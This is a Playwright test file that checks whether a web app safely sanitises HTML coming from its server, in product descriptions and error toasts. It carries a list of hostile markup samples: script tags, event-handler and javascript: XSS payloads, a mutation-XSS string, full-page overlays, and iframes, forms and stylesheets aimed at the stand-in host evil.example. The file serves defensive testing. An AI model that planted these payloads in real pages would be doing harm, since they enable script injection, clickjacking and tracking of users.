import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { SEED_FACTS } from '../server/src/db/seedFacts';

// Server HTML (a product description, an error message in the toast) is shown formatted, and
// nothing in it may cover the page, run, or make the page ask another host for anything.
// Before: a description or a message with <div style="position:fixed; inset:0"> covered the page
// and caught every tap, and <img src="https://…"> loaded a tracking pixel from anywhere.

const API = '/app-api/public/api';
const PRODUCT = SEED_FACTS.plainProductId;
const EVIL = 'https://evil.example';

declare global {
  interface Window {
    policyViolations: string[];
  }
}

/** What the hostile markup would have set, had any of it run. */
const pwned = (page: Page) => page.evaluate(() => (window as { pwned?: unknown }).pwned);

/** [what, markup, a text to tap afterwards]. Each tries to cover, run or reach another host. */
const HOSTILE: [string, string, string?][] = [
  ['a fixed cover in an inline style', `<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.4)">Win a prize</div>`],
  ["the app's own page class", '<div class="ion-page" style="background:red">Win a prize</div>'],
  ["the static splash's id, fixed over the page", '<div id="static-splash">Win a prize</div>'],
  ['a picture from another host', `<p>Board</p><img src="${EVIL}/pixel.gif" alt="">`],
  ['a protocol-relative picture', '<p>Board</p><img src="//evil.example/pixel.gif" alt="">'],
  ['a picture set from another host', `<img src="/assets/images/logo.png" srcset="${EVIL}/pixel.gif 2x" alt="">`],
  ['a table background', `<table background="${EVIL}/bg.png"><tr><td>Size</td></tr></table>`],
  ['a video poster', `<video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4"></video><p>Board</p>`],
  ['a script element', '<p>Board</p><script>window.pwned = "script"</script>'],
  ['an onerror handler', '<img src="/missing.png" onerror="window.pwned = \'onerror\'">'],
  ['an onclick handler', '<p onclick="window.pwned = \'onclick\'">Tap me</p>', 'Tap me'],
  ['a javascript: link', '<a href="javascript:window.pwned=\'link\'">Tap me</a>', 'Tap me'],
  ['an svg onload handler', '<svg><svg onload="window.pwned = \'svg\'"></svg></svg><p>Board</p>'],
  ['a style element', `<style>@import url("${EVIL}/x.css"); body { display: none }</style><p>Board</p>`],
  ['an iframe', `<iframe src="${EVIL}/"></iframe><iframe srcdoc="<script>parent.pwned = 'frame'</script>"></iframe><p>Board</p>`],
  ['a form', `<form action="${EVIL}/"><input name="q" value="Tap me"><button>Go</button></form><p>Board</p>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/"><p>Board</p>`],
  ['a base address', `<base href="${EVIL}/"><p>Board</p>`],
  ['an object', `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf"><p>Board</p>`],
  ['a stylesheet link', `<link rel="stylesheet" href="${EVIL}/x.css"><p>Board</p>`],
  ['markup that mutates when parsed again', '<noscript><p title="</noscript><img src=x onerror=window.pwned=\'mxss\'>"></noscript><p>Board</p>'],
];

/** Requests for any host but the emulator are stopped here and listed: nothing leaves the machine. */
async function foreignRequests(page: Page, baseURL: string): Promise<string[]> {
  const own = new URL(baseURL).origin;
  const foreign: string[] = [];
  await page.context().route(
    (url) => url.origin !== own,
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );
  await page.addInitScript(() => {
    window.policyViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => window.policyViolations.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  return foreign;
}

/**
 * Hit-tests the viewport on a grid: a point whose topmost element belongs to the server markup
 * must lie inside the markup's own box. Also lists positioned elements inside the markup.
 */
function inspect(page: Page, selector: string) {
  return page.evaluate((rootSelector) => {
    const root = document.querySelector(rootSelector)!;
    const box = root.getBoundingClientRect();
    const covered: string[] = [];
    for (let y = 5; y < window.innerHeight; y += 30) {
      for (let x = 5; x < window.innerWidth; x += 30) {
        const hit = document.elementFromPoint(x, y);
        const inside = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom;
        if (hit && root.contains(hit) && !inside) covered.push(`${x},${y}`);
      }
    }
    const positioned = [...root.querySelectorAll('*')].filter((element) => getComputedStyle(element).position !== 'static').map((element) => element.outerHTML);
    return { covered, positioned, html: root.innerHTML };
  }, selector);
}

async function expectHarmless(page: Page, selector: string, foreign: string[], tap: string | undefined) {
  const { covered, positioned, html } = await inspect(page, selector);
  expect(covered, `markup covers the page: ${html}`).toEqual([]);
  expect(positioned).toEqual([]);
  if (tap) await page.locator(selector).getByText(tap).click();
  await page.waitForLoadState('networkidle');
  expect(foreign).toEqual([]);
  // The sanitiser parses the markup in an inert document, where the policy refuses a <base> before
  // the sanitiser drops it: no request and no effect, as the page's own base address shows.
  expect(await page.evaluate(() => window.policyViolations.filter((violation) => !violation.startsWith('base-uri ')))).toEqual([]);
  expect(await page.evaluate(() => document.baseURI === window.location.href)).toBe(true);
  expect(await pwned(page)).toBeUndefined();
  await expect(page).toHaveURL(new RegExp(`/product/${PRODUCT}$`));
}

test.describe('server markup', () => {
  for (const [name, html, tap] of HOSTILE) {
    test(`a product description with ${name} is shown harmless`, async ({ page, baseURL }) => {
      const foreign = await foreignRequests(page, baseURL!);
      await page.route(`**${API}/product/${PRODUCT}`, async (route) => {
        const reply = await route.fetch();
        route.fulfill({ response: reply, json: { ...(await reply.json()), description: `<p>Before</p>${html}<p>After</p>` } });
      });
      await page.goto(`/product/${PRODUCT}`);
      const description = page.getByTestId('product-description');
      await expect(description).toContainText('Before');
      await expectHarmless(page, '[data-testid="product-description"]', foreign, tap);
    });

    test(`an error message with ${name} is shown harmless in the toast`, async ({ page, baseURL }) => {
      const foreign = await foreignRequests(page, baseURL!);
      await page.route(`**${API}/product/${PRODUCT}`, (route) =>
        route.fulfill({ status: 500, json: { code: 'internal_server_error', message: `<p>Before</p>${html}<p>After</p>`, data: { status: 500 } } }),
      );
      await page.goto(`/product/${PRODUCT}`);
      await expect(page.getByTestId('toast')).toContainText('Before');
      await expectHarmless(page, '[data-testid="toast"] .snack-card__text', foreign, tap);
    });
  }
});
